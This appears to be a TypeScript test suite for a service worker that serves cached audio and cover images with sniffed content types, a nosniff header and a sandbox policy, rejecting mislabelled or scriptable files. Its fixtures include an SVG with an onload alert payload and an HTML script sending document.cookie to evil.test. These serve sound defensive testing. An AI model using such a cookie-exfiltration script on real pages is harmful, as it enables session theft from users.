import { readFileSync } from 'node:fs';
import path from 'node:path';
import vm from 'node:vm';

import { sniffMedia } from './sniff';

// The service worker is a plain script the browser loads; here it runs in a context of its own
// with a fake Cache Storage, and its fetch listener is called as the browser would.
const SOURCE = readFileSync(path.join(__dirname, '../../../public/cache-worker.js'), 'utf8');
const ORIGIN = 'https://app.test';

const bytes = (...parts: (number[] | string)[]) =>
  Uint8Array.from(parts.flatMap((p) => (typeof p === 'string' ? [...Buffer.from(p, 'latin1')] : p)));
const WAV = bytes('RIFF\x24\x00\x00\x00WAVEfmt ', new Array(100).fill(128));
const MP3 = bytes([0xff, 0xfb, 0x90, 0x64], new Array(100).fill(0));
const ID3 = bytes('ID3\x04\x00', new Array(100).fill(0));
const PNG = bytes([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a], new Array(50).fill(1));
const JPEG = bytes([0xff, 0xd8, 0xff, 0xe0], new Array(50).fill(2));
const SVG = bytes('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>');
const HTML = bytes('<!doctype html><script>fetch("https://evil.test/?" + document.cookie)</script>');
const MP4 = (brand: string) => bytes(`\x00\x00\x00\x20ftyp${brand}\x00\x00\x02\x00`);
// EBML header: version, read version, id and size lengths, then the document type
const EBML = (docType: string) =>
  bytes(
    [
      0x1a,
      0x45,
      0xdf,
      0xa3,
      0x9f,
      0x42,
      0x86,
      0x81,
      0x01,
      0x42,
      0xf7,
      0x81,
      0x01,
      0x42,
      0xf2,
      0x81,
      0x04,
      0x42,
      0xf3,
      0x81,
      0x08,
      0x42,
      0x82,
      0x80 + docType.length,
    ],
    docType,
  );

function worker(files: Record<string, { body: Uint8Array; type: string; whole?: boolean }>) {
  const listeners: Record<string, (event: unknown) => void> = {};
  const cache = {
    match: async (key: string) => {
      const name = key.slice(ORIGIN.length);
      const file = files[name];
      if (!file) return undefined;
      const headers: Record<string, string> = { 'Content-Type': file.type };
      // Entries of earlier builds carry no kept length.
      if (file.whole) headers['X-Whole-Length'] = String(file.body.length);
      return new Response(new Blob([file.body as BlobPart]), { headers });
    },
  };
  const context = vm.createContext({
    self: {
      addEventListener: (type: string, fn: (event: unknown) => void) => (listeners[type] = fn),
      location: new URL(ORIGIN),
    },
    caches: { open: async () => cache, keys: async () => [] },
    Response,
    Headers,
    Blob,
    URL,
    fetch: () => Promise.reject(new Error('no network in this test')),
  });
  vm.runInContext(SOURCE, context);
  return Object.assign(
    async (pathname: string, headers: Record<string, string> = {}) => {
      let answer: Promise<Response> | undefined;
      listeners.fetch({
        request: new Request(ORIGIN + pathname, { headers }),
        respondWith: (p: Promise<Response>) => (answer = p),
      });
      const r = await answer!;
      return {
        status: r.status,
        type: r.headers.get('Content-Type'),
        headers: r.headers,
        body: new Uint8Array(await r.arrayBuffer()),
      };
    },
    { sniff: context.sniffMedia as (b: Uint8Array) => unknown },
  );
}

describe('the cache worker answers the downloads folder', () => {
  const get = worker({
    '/vanu-cache/1.mp3': { body: MP3, type: 'audio/mpeg', whole: true },
    '/vanu-cache/2.mp3': { body: WAV, type: 'application/octet-stream', whole: true },
    '/vanu-cache/3.mp3': { body: ID3, type: 'text/html' },
    '/vanu-cache/4.png': { body: PNG, type: 'image/png', whole: true },
    '/vanu-cache/5.png': { body: JPEG, type: 'image/png' },
    '/vanu-cache/6.png': { body: SVG, type: 'image/svg+xml' },
    '/vanu-cache/7.mp3': { body: HTML, type: 'text/html' },
    '/vanu-cache/8.png': { body: HTML, type: 'image/png', whole: true },
    '/vanu-cache/9.mp3': { body: new Uint8Array(0), type: 'audio/mpeg' },
    '/vanu-cache/10.mp3': { body: PNG, type: 'audio/mpeg', whole: true },
    '/vanu-cache/11.png': { body: WAV, type: 'image/png' },
    '/vanu-cache/12.mp3.3.part': { body: WAV, type: 'audio/wav', whole: true },
    '/vanu-cache/13.mp3.4.part': { body: HTML, type: 'text/html' },
  });

  it.each([
    ['an MP3 track', '/vanu-cache/1.mp3', 200, 'audio/mpeg'],
    ['a WAV track kept as octet-stream', '/vanu-cache/2.mp3', 200, 'audio/wav'],
    ['an older entry of an ID3 track kept as HTML', '/vanu-cache/3.mp3', 200, 'audio/mpeg'],
    ['a PNG cover', '/vanu-cache/4.png', 200, 'image/png'],
    ['an older entry of a JPEG cover', '/vanu-cache/5.png', 200, 'image/jpeg'],
    ['an SVG cover', '/vanu-cache/6.png', 404, 'text/plain'],
    ['an older entry of an HTML page as a track', '/vanu-cache/7.mp3', 404, 'text/plain'],
    ['an HTML page kept as a picture', '/vanu-cache/8.png', 404, 'text/plain'],
    ['an empty track', '/vanu-cache/9.mp3', 404, 'text/plain'],
    ['a picture named as a track', '/vanu-cache/10.mp3', 404, 'text/plain'],
    ['a track named as a cover', '/vanu-cache/11.png', 404, 'text/plain'],
    ['a temporary file of audio', '/vanu-cache/12.mp3.3.part', 200, 'audio/wav'],
    ['a temporary file of HTML', '/vanu-cache/13.mp3.4.part', 404, 'text/plain'],
    ['a missing file', '/vanu-cache/99.mp3', 404, 'text/plain'],
  ])('%s: %s answers %i as %s, with nosniff and a sandbox', async (_, pathname, status, type) => {
    const r = await get(pathname);
    expect([r.status, r.type]).toEqual([status, type]);
    expect(r.headers.get('X-Content-Type-Options')).toBe('nosniff');
    expect(r.headers.get('Content-Security-Policy')).toBe('sandbox');
    if (status === 404) expect(r.body.length).toBe(0);
  });

  it('answers ranges of a file as its sniffed type, with the same headers', async () => {
    const part = await get('/vanu-cache/3.mp3', { Range: 'bytes=0-9' });
    expect([part.status, part.type, part.headers.get('Content-Range'), part.body]).toEqual([
      206,
      'audio/mpeg',
      `bytes 0-9/${ID3.length}`,
      ID3.subarray(0, 10),
    ]);
    expect(part.headers.get('Content-Security-Policy')).toBe('sandbox');
    const beyond = await get('/vanu-cache/1.mp3', { Range: `bytes=${MP3.length}-` });
    expect([beyond.status, beyond.headers.get('X-Content-Type-Options')]).toEqual([416, 'nosniff']);
    const refused = await get('/vanu-cache/7.mp3', { Range: 'bytes=0-9' });
    expect(refused.status).toBe(404);
  });
});

const SIGNATURES: [string, Uint8Array, string | null][] = [
  ...['isom', 'iso2', 'mp41', 'mp42', 'dash'].map((brand): [string, Uint8Array, string] => [
    `MP4 audio under the brand ${brand}`,
    MP4(brand),
    'audio/mp4',
  ]),
  ['WebM audio', EBML('webm'), 'audio/webm'],
  ['a QuickTime movie', MP4('qt  '), null],
  ['a Matroska file', EBML('matroska'), null],
];

it('judges bytes as the files layer does', () => {
  const { sniff } = worker({});
  const samples = [
    WAV,
    MP3,
    ID3,
    PNG,
    JPEG,
    SVG,
    HTML,
    new Uint8Array(0),
    bytes('GIF89a'),
    bytes('RIFF\x00\x00\x00\x00WEBPVP8 '),
    bytes('OggS\x00'),
    bytes('fLaC'),
    bytes('\x00\x00\x00\x20ftypM4A '),
    bytes([0xff, 0xf1, 0x50, 0x80]),
    bytes([0xff, 0xff, 0xff, 0xff]),
    bytes('%PDF-1.4'),
    bytes('{"a":1}'),
    ...SIGNATURES.map(([, b]) => b),
  ];
  const judged = samples.map((b) => JSON.stringify(sniff(b)));
  expect(judged).toEqual(samples.map((b) => JSON.stringify(sniffMedia(b))));
  expect(judged.filter((j) => j !== 'null')).toHaveLength(11 + SIGNATURES.filter(([, , type]) => type).length);
});

it.each(SIGNATURES)('%s: judged by its first bytes', (_, b, type) => {
  expect(sniffMedia(b)).toEqual(type ? { kind: 'audio', type } : null);
});
